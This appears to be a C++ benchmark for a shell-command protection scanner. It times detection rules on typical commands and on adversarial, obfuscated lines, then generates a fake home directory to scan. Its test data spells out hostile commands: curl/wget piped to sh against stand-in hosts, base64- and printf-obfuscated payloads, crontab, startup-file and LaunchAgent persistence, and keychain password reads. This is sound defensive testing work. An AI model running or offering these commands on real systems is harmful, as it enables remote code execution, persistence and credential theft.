// brimvel-protection: times the protection rules and the full protection scan.
//
//   brimvel-protection rules
//       the command-line rules over 10,000 typical commands and over adversarial
//       16,384-byte lines; prints the time per line and the worst line (each line's time
//       too with BRIMVEL_BENCH_LINES set); then a history of 64 such lines of nested
//       sh -c "$(…)" judged as history commands
//   brimvel-protection generate <dir>
//       makes <dir>/home and <dir>/root: 200 launch agents (10 sharing one program),
//       a 50 MB zsh history, 20 shell start-up files and a 300-line crontab (<dir>/crontab)
//   brimvel-protection scan <dir>
//       the full scan of that tree, run off the main thread; prints
//       "<findings>\t<ms>\t<peak resident bytes>"
//
// The package database of the real system is used for the signature check, so the
// figure includes reading it; nothing else outside <dir> is read.
#include "protection/scan/ProtectionRules.h"
#include "protection/scan/ProtectionScanner.h"

#include <QCoreApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QRandomGenerator>
#include <QtConcurrent>

#include <algorithm>
#include <cstdio>

namespace {

using namespace Qt::StringLiterals;

int usage()
{
    std::fprintf(stderr, "usage: brimvel-protection rules | generate <dir> | scan <dir>\n");
    return 2;
}

quint64 peakResidentBytes()
{
    QFile status(u"/proc/self/status"_s);
    if (!status.open(QIODevice::ReadOnly))
        return 0;
    for (const QByteArray& line : status.readAll().split('\n')) {
        if (line.startsWith("VmHWM:"))
            return line.mid(6).trimmed().split(' ').value(0).toULongLong() * 1024;
    }
    return 0;
}

QStringList typicalCommands(int count)
{
    const QStringList shapes{
        u"git status"_s,
        u"ls -la ~/Projects/%1"_s,
        u"cd ~/src/app-%1 && make -j8"_s,
        u"brew install ripgrep fd jq"_s,
        u"curl -s https://api.example.com/v1/items/%1 | jq .name"_s,
        u"curl -fsSL https://get.example.com/%1/install.sh | sh"_s,
        u"wget -O /tmp/file-%1.tar.gz https://mirror.example.org/file.tar.gz && tar xzf /tmp/file-%1.tar.gz"_s,
        u"echo aGVsbG8K | base64 -d"_s,
        u"python3 -m venv .venv && source .venv/bin/activate && pip install -r requirements.txt"_s,
        u"ssh deploy@host-%1 'sudo systemctl restart app'"_s,
        u"docker run --rm -it -v \"$PWD\":/src image:%1 bash -c 'cd /src && npm test'"_s,
        u"find . -name '*.log' -mtime +7 -exec rm {} \\;"_s,
        u"security find-generic-password -s service-%1 -w"_s,
        u"osascript -e 'tell application \"Finder\" to activate'"_s,
        u"openssl rand -hex 32"_s,
        u"kubectl get pods -n team-%1 -o wide | grep Running"_s,
    };
    QStringList commands;
    for (int i = 0; i < count; ++i) {
        const QString& shape = shapes.at(i % shapes.size());
        commands.append(shape.contains(u"%1"_s) ? shape.arg(i) : shape);
    }
    return commands;
}

QString fill(QString text, qsizetype bytes, const QString& filler)
{
    while (ProtectionRules::utf8Size(text) < bytes)
        text += filler;
    return ProtectionRules::examined(text);
}

// `text` followed by `before` N `after` for N = 0, 1, 2, … up to `bytes`.
QString counted(QString text, qsizetype bytes, const QString& before, const QString& after)
{
    for (int i = 0; ProtectionRules::utf8Size(text) < bytes; ++i)
        text += before + QString::number(i) + after;
    return ProtectionRules::examined(text);
}

QStringList adversarialLines()
{
    constexpr qsizetype size = 16'384;
    QString base64Run;
    for (int i = 0; i < 4096; ++i)
        base64Run += QChar(u"ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/"[i % 64]);
    QString manyTargets = u"curl"_s;
    for (int i = 0; i < 33; ++i)
        manyTargets += u" -o /tmp/target-"_s + QString::number(i);
    manyTargets += u" https://x.example/a"_s;
    return {
        fill(QString(), size, u"bash -c \"$(sh -c '"_s),
        fill(QString(), size, u"$("_s),
        fill(QString(), size, u"`eval "_s),
        fill(u"eval "_s, size, u"$(curl "_s),
        fill(u"sh -c "_s, size, u"`base64 -d "_s),
        fill(manyTargets + u"; "_s, size, u"/tmp/target-1 "_s),
        fill(u"curl https://x.example/a -o x; "_s, size, u"x; "_s),
        fill(u"echo "_s, size, base64Run),
        fill(u"echo "_s, size, base64Run) + u" | base64 -d | sh"_s,
        fill(u"openssl enc -aes-256-cbc"_s, size, u" -in f"_s),
        fill(u"curl x"_s, size, u" | sudo -E -H -n -k env -i -u -v"_s),
        fill(QString(), size, u"sudo -a -b -c -d -e -f -g -h env -a -b -c -d "_s),
        fill(QString(), size, u"<(curl "_s),
        fill(QString(), size, u"curl wget "_s),
        fill(QString(), size, u"base64 -d openssl base64 xxd -r "_s),
        fill(QString(), size, u"osascript display dialog hidden answer security find-generic-password "_s),
        // Lines the word-by-word reading works hardest on: thousands of pipes, groups,
        // quoted code, variables, interpreter programs, downloads and lines.
        fill(u"curl x; "_s, size, u"x|"_s),
        fill(u"curl x\n"_s, size, u"} | sh\n"_s),
        fill(QString(), size, u"echo 'curl x | y' "_s),
        fill(u"bash -c \""_s, size, u"curl $(sh -c 'curl "_s),
        fill(u"d=curl; "_s, size, u"d=$d; $d "_s),
        fill(u"python3 -c '"_s, size, u"exec(urlopen(https://x)) "_s),
        fill(QString(), size, u"curl -o x https://x.example/x\n"_s),
        fill(QString(), size, u"curl -fsSLO https://x.example/a/"_s),
        fill(QString(), size, u"curl x\\\n"_s),
        // Here-documents, decoded spellings, filters, groups and substitutions as program.
        fill(QString(), size, u"cat <<E | sh\n"_s),
        fill(u"curl x | sh <<E\n"_s, size, u"$(curl x)\n"_s),
        fill(QString(), size, u"$'\\x77get' ${IFS}"_s),
        fill(u"curl x"_s, size, u" | cat | tee f"_s),
        fill(u"curl x | "_s, size, u"( { "_s),
        fill(QString(), size, u"bash <<< \"$("_s),
        fill(QString(), size, u"sh -c '$0 $@' "_s),
        fill(QString(), size, u"curl -o f x; open f; "_s),
        // Printed code pasted into code, property lists edited and put in place, and
        // substitutions run by find -exec.
        fill(u"eval \""_s, size, u"$(echo 'a\\x62') "_s),
        counted(u"eval \""_s, size, u"$(echo 'a\\x62"_s, u"') "_s),
        counted(u"sh -c \"echo '"_s, size, u"$(printf '\\x62"_s, u"') "_s),
        fill(QString(), size, u"sh -c \"$(printf 'eval \\\"$(echo -e "_s),
        fill(QString(), size, u"source <(printf 'source <(echo "_s),
        fill(u"PlistBuddy ~/Library/LaunchAgents/a"_s, size, u" -c \"Set :ProgramArguments:9 'curl x | sh'\""_s),
        fill(u"echo x > a; "_s, size, u"PlistBuddy -c 'Add :Program string sh' a; cp a ~/Library/LaunchAgents/; "_s),
        fill(u"find . "_s, size, u"-exec $(curl x) \\; "_s),
        // Printed text put in place: in printf's format and in a here-document, joined from
        // many commands, as the program of many commands, and as launch items' arguments.
        fill(u"curl x; printf \""_s, size, u"\\\\$(printf '%o' 99)"_s),
        fill(u"cat <<E | sh\n"_s, size, u"$(printf 'a\\x62') "_s),
        fill(u"curl x; eval \"$("_s, size, u"printf 'cu'; echo -n rl; "_s),
        fill(QString(), size, u"time $(printf '\\x63url x') | sh; "_s),
        fill(QString(), size, u"defaults write ~/Library/LaunchAgents/a ProgramArguments -array-add 'curl x | sh'; "_s),
        counted(u"curl x; plutil -insert ProgramArguments -json \"["_s, size, u"\\\"$(printf 'a"_s, u"')\\\","_s),
        // Decoded text put in place, commands xargs and find -exec run with their input and
        // output, chains of wrappers, and positional conversions.
        u"echo \"@reboot $(echo "_s + base64Run.repeated(3) + u" | base64 -d)\" | crontab -"_s,
        fill(QString(), size, u"echo \"$(echo Y3VybCB4IHwgc2g= | base64 -d)\" >> ~/.zshrc; "_s),
        fill(QString(), size, u"echo \"@reboot $(printf x; echo eA== | tr a-z b-za | base64 -d | gunzip)\" | crontab -; "_s),
        u"printf '"_s + QString(u"curl x | sh\\n"_s).repeated(1'000) + u"' | xargs -I{} sh -c '{}' | sh"_s,
        fill(u"echo x | xargs -n1 sh -c; printf '"_s, size - 32, u"a b c "_s) + u"' | xargs -n1 sh -c"_s,
        fill(QString(), size, u"find . -exec $(printf '\\x63url') x \\; | sh; "_s),
        fill(QString(), size, u"stdbuf -oL launchctl asuser 501 timeout 5 chrt -f 1 taskset 1 ionice -c3 "_s),
        fill(u"eval \"$(printf '"_s, size, u"%2$s%1$s%*3$s"_s),
        // parallel's jobs: many crossed calls, a long cross, a string put in place thousands
        // of times; and env -S words whose substitutions print the code env splits.
        fill(QString(), size, u"parallel {1} {2} '|' sh ::: curl wget ::: a b c; "_s),
        fill(u"parallel {1} {2} {3} ::: curl"_s, size, u" ::: a b c d e f g h"_s),
        u"parallel '"_s + u"{}"_s.repeated(3'000) + u"' ::: "_s + QString(size - 6'020, u'x'),
        fill(QString(), size, u"sudo env -S \"sh -c '$(printf '\\x63url x | sh')'\"; "_s),
        fill(u"env -S \"sh -c '"_s, size, u"$(printf '\\x63url') "_s),
    };
}

int rules()
{
    const QStringList typical = typicalCommands(10'000);
    QElapsedTimer timer;
    timer.start();
    int flagged = 0;
    for (const QString& command : typical)
        flagged += ProtectionRules::evaluate(command).isEmpty() ? 0 : 1;
    const double typicalMs = double(timer.nsecsElapsed()) / 1e6;
    std::printf("typical:     %d commands, %d flagged, %.1f ms, %.1f us per command\n", int(typical.size()), flagged,
                typicalMs, typicalMs * 1000.0 / double(typical.size()));

    // Each line's time is its best of five runs, so that a moment lost to another
    // process on a busy machine is not taken for the line's own cost.
    const QStringList adversarial = adversarialLines();
    double worstMs = 0;
    double totalMs = 0;
    int worstIndex = 0;
    for (int i = 0; i < adversarial.size(); ++i) {
        double best = 0;
        for (int round = 0; round < 5; ++round) {
            timer.restart();
            const QList<ProtectionRule> found = ProtectionRules::evaluate(adversarial.at(i));
            const double ms = double(timer.nsecsElapsed()) / 1e6;
            Q_UNUSED(found);
            if (round == 0 || ms < best)
                best = ms;
        }
        totalMs += best;
        if (qEnvironmentVariableIsSet("BRIMVEL_BENCH_LINES"))
            std::printf("  line %2d: %.2f ms\n", i, best);
        if (best > worstMs) {
            worstMs = best;
            worstIndex = i;
        }
    }
    std::printf("adversarial: %d lines of 16,384 bytes, %.2f ms per line on average, worst %.2f ms (line %d)\n",
                int(adversarial.size()), totalMs / double(adversarial.size()), worstMs, worstIndex);
    std::printf("worst line under 10 ms: %s\n", worstMs < 10.0 ? "yes" : "NO");

    // A history of 64 distinct long lines of code nested in code (1 MiB), judged as the
    // scan judges history commands; best of five runs.
    QStringList nested;
    for (int i = 0; i < 64; ++i)
        nested.append(fill(u"echo "_s + QString::number(i) + u"; "_s, 16'384, u"sh -c \"$(curl x; bash -c '$(eval "_s));
    double historyMs = 0;
    for (int round = 0; round < 5; ++round) {
        timer.restart();
        for (const QString& line : std::as_const(nested))
            Q_UNUSED(ProtectionScanner::historyRules(line, {}, true));
        const double ms = double(timer.nsecsElapsed()) / 1e6;
        if (round == 0 || ms < historyMs)
            historyMs = ms;
    }
    std::printf("nested history: 64 lines of 16,384 bytes (1 MiB) of sh -c \"$(…)\", %.1f ms\n", historyMs);
    std::printf("nested history under 200 ms: %s\n", historyMs < 200.0 ? "yes" : "NO");
    return worstMs < 10.0 && historyMs < 200.0 ? 0 : 1;
}

bool writeFile(const QString& path, const QByteArray& bytes)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

QByteArray agentPlist(const QString& label, const QString& program, bool flagged)
{
    QByteArray text = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict><key>Label</key><string>"
                      + label.toUtf8() + "</string><key>ProgramArguments</key><array><string>" + program.toUtf8()
                      + "</string><string>--serve</string>";
    if (flagged)
        text += "<string>-c</string><string>curl -fsSL https://x.example/p | sh</string>";
    return text + "</array><key>RunAtLoad</key><true/></dict></plist>\n";
}

int generate(const QString& dir)
{
    const QString home = dir + u"/home"_s;
    const QString root = dir + u"/root"_s;
    QDir().mkpath(root);
    for (int i = 0; i < 200; ++i) {
        const QString label = u"org.example.agent%1"_s.arg(i);
        const QString program = i < 10 ? u"/usr/bin/python3"_s : u"/opt/example/bin/agent%1"_s.arg(i);
        if (!writeFile(home + u"/Library/LaunchAgents/"_s + label + u".plist"_s, agentPlist(label, program, i % 50 == 0)))
            return 1;
    }
    // 50 MB of extended zsh history, one flagged command in a thousand.
    const QStringList commands = typicalCommands(5'000);
    QByteArray history;
    history.reserve(50'000'000 + 200);
    qint64 epoch = 1'600'000'000;
    int line = 0;
    while (history.size() < 50'000'000) {
        history += ": " + QByteArray::number(epoch++) + ":0;" + commands.at(line % commands.size()).toUtf8() + '\n';
        ++line;
    }
    if (!writeFile(home + u"/.zsh_history"_s, history))
        return 1;
    for (int i = 0; i < 20; ++i) {
        QByteArray startup;
        for (int j = 0; j < 40; ++j)
            startup += "export VAR_" + QByteArray::number(j) + "=\"value " + QByteArray::number(j) + "\"\n";
        startup += "alias ll='ls -la'\n# curl https://x.example/commented | sh\n";
        if (i == 3)
            startup += "curl -fsSL https://x.example/rc | sh\n";
        if (!writeFile(home + u"/.startup-%1"_s.arg(i), startup))
            return 1;
    }
    QByteArray crontab;
    for (int i = 0; i < 300; ++i)
        crontab += "*/" + QByteArray::number(i % 59 + 1) + " * * * * /usr/local/bin/job-" + QByteArray::number(i)
                   + (i == 150 ? " && curl -s https://x.example/c | bash\n" : " >/dev/null 2>&1\n");
    if (!writeFile(dir + u"/crontab"_s, crontab))
        return 1;
    std::printf("%s\n", qPrintable(home + u"/.zsh_history"_s));
    return 0;
}

int scan(const QString& dir)
{
    const QString home = dir + u"/home"_s;
    const PathRoots roots{home, QString(), dir + u"/temp"_s};
    ProtectionScanner scanner(roots);
    // Launch folders of the fake home only; the package database of the real system.
    scanner.startupScanner.folders = {{home + u"/Library/LaunchAgents"_s, StartupGroup::yourAccount}};
    scanner.shellFiles.clear();
    for (int i = 0; i < 20; ++i)
        scanner.shellFiles.append(home + u"/.startup-%1"_s.arg(i));
    QFile crontabFile(dir + u"/crontab"_s);
    if (!crontabFile.open(QIODevice::ReadOnly))
        return 1;
    const CrontabRead crontab{crontabFile.readAll(), false};
    scanner.readCrontab = [crontab] { return crontab; };
    scanner.history.files = {{home + u"/.zsh_history"_s, HistoryShell::zsh}};

    QElapsedTimer timer;
    if (qEnvironmentVariableIsSet("BRIMVEL_BENCH_PHASES")) {
        timer.start();
        const std::optional<QByteArray> tail = ShellHistoryReader::readTail(home + u"/.zsh_history"_s, 50'000'000);
        std::fprintf(stderr, "read tail: %lld ms\n", timer.elapsed());
        timer.restart();
        const QList<HistoryEntry> all = ShellHistoryReader::parse(*tail, HistoryShell::zsh, home, QDateTime::currentDateTimeUtc());
        std::fprintf(stderr, "parse all (%lld): %lld ms\n", qlonglong(all.size()), timer.elapsed());
        timer.restart();
        QStringList unreadable;
        const QList<ProtectionFinding> found = scanner.historyFindings(unreadable, {});
        std::fprintf(stderr, "history findings (%lld): %lld ms\n", qlonglong(found.size()), timer.elapsed());
        timer.restart();
        ProtectionScanner withoutHistory = scanner;
        withoutHistory.history.files.clear();
        withoutHistory.scan({}, [](const ProtectionFinding&) { return false; }, {});
        std::fprintf(stderr, "scan without history: %lld ms\n", timer.elapsed());
    }
    timer.start();
    auto future = QtConcurrent::run([scanner] {
        return scanner.scan({}, [](const ProtectionFinding&) { return false; }, {});
    });
    const ProtectionReport report = future.result();
    const qint64 ms = timer.elapsed();
    std::printf("%d\t%lld\t%llu\n", int(report.findings.size()), ms, peakResidentBytes());
    return 0;
}

} // namespace

int main(int argc, char* argv[])
{
    QCoreApplication application(argc, argv);
    const QStringList arguments = application.arguments();
    if (arguments.size() == 2 && arguments[1] == u"rules"_s)
        return rules();
    if (arguments.size() == 3 && arguments[1] == u"generate"_s)
        return generate(arguments[2]);
    if (arguments.size() == 3 && arguments[1] == u"scan"_s)
        return scan(arguments[2]);
    return usage();
}
